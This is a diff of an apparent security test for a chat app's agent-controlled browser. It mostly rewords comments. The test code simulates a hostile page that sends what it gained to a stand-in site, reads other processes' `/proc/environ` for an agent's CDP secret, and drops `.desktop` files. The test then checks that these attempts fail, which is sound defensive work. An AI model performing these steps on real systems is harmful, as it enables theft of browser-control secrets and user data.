@@ -7,12 +7,12 @@ import { WebSocket } from 'ws'
 import { openNewTab, say } from './app/chat-app.ts'
 import { sharedChatApp } from './app/shared-app.ts'
 
-/** What whoever is hostile knows: more than they could find out. */
+/** What an attacker knows, which is more than they could find out. */
 type Known = { file: string; server: string; bridge: string; site: string }
 
-/** Runs in the page, so it uses nothing from outside itself. */
+/** Runs in the page, so it can't use anything from outside itself. */
 async function attack({ bridge, file, server, site }: Known) {
-  // What waits for the person's leave has gained nothing.
+  // An attempt that waits for the person's permission has gained nothing.
   const inTime = (work: Promise<string>) =>
     Promise.race([work, new Promise<string>((resolve) => void setTimeout(resolve, 3000, ''))]).catch(() => '')
   const read = (address: string, init?: RequestInit) => inTime(fetch(address, init).then((answer) => answer.text()))
@@ -36,12 +36,12 @@ async function attack({ bridge, file, server, site }: Known) {
   Object.assign(document.createElement('a'), { href: `${site}/download` }).click()
   setTimeout(() => {
     top?.close()
-    // A local page reaches no server of this computer, but may lead there.
+    // A local page can't send requests to servers on this computer, but it can navigate there.
     location.href = `${site}/told?${encodeURIComponent(JSON.stringify(gained))}`
   }, 1000)
 }
 
-/** What an agent's own program gets when it asks by the way that it was given. */
+/** What an agent's own program gets when it uses the connection that it was given. */
 async function askBridge(address: string, asks: [method: string, params?: object][]): Promise<unknown[]> {
   const socket = new WebSocket(address)
   const answers: unknown[] = []
@@ -56,7 +56,9 @@ async function askBridge(address: string, asks: [method: string, params?: object
   return answers
 }
 
-/** Where the tabs of a chat are driven. Only the agent's browser program is told, and it runs for a moment at a time. */
+/**
+ * Finds the address at which a chat's tabs are controlled. Only the agent's browser program gets it, and that runs for a moment at a time.
+ */
 async function addressGivenDuring(work: () => Promise<unknown>): Promise<string> {
   let found = ''
   const look = setInterval(() => {
@@ -64,7 +66,7 @@ async function addressGivenDuring(work: () => Promise<unknown>): Promise<string>
       try {
         found ||= /AGENT_BROWSER_CDP=([^\0]+)/.exec(readFileSync(`/proc/${pid}/environ`, 'utf8'))?.[1] ?? ''
       } catch {
-        // It has ended, or belongs to another account.
+        // The process has ended, or belongs to another account.
       }
   }, 10)
   await work().finally(() => clearInterval(look))
@@ -72,9 +74,8 @@ async function addressGivenDuring(work: () => Promise<unknown>): Promise<string>
 }
 
 /**
- * Extensions are held to the same by `extensions.browser.test.ts`, programs without the secret by `bridge.browser.test.ts`, and the
- * connection of one chat to hear nothing of another by `cdp-bridge.test.ts`. What a page writes into its window's name is not held to
- * anything here: the next page in the tab still reads it.
+ * Other tests cover the same for extensions (`extensions.browser.test.ts`), for programs without the secret (`bridge.browser.test.ts`), and
+ * for the connections of other chats (`cdp-bridge.test.ts`). `window.name` isn't protected: the next page in the tab can still read it.
  */
 test.runIf(process.platform === 'linux')('sites, local pages, downloads and agents’ programs gain nothing, whatever they try', async () => {
   const gained: unknown[] = []
@@ -117,7 +118,7 @@ test.runIf(process.platform === 'linux')('sites, local pages, downloads and agen
     await window.getByLabel('Address', { exact: true }).filter({ visible: true }).fill(address)
     await window.keyboard.press('Enter')
   }
-  // As in any browser, a page may close a tab that has shown nothing else.
+  // As in any browser, a page can close a tab that has shown nothing else.
   await goTo(site.address)
   await window.getByRole('tab', { name: 'Harbour', selected: true }).waitFor()
   for (const address of [`${site.address}/hostile`, fileUrlOf(path.join(downloads, 'hostile.html'))]) {
@@ -130,7 +131,7 @@ test.runIf(process.platform === 'linux')('sites, local pages, downloads and agen
   await expect.poll(() => readdirSync(downloads).filter((name) => name.endsWith('.desktop')).length).toBe(2)
   expect(existsSync(path.join(app.home, '.config/autostart'))).toBe(false)
 
-  // Every account of the computer sees what programs were started with.
+  // Every account on the computer can see the arguments of programs.
   const [, secret = ''] = /\/cdp\/([^/]+)/.exec(bridge) ?? []
   const isTold = (file: string) => {
     try {
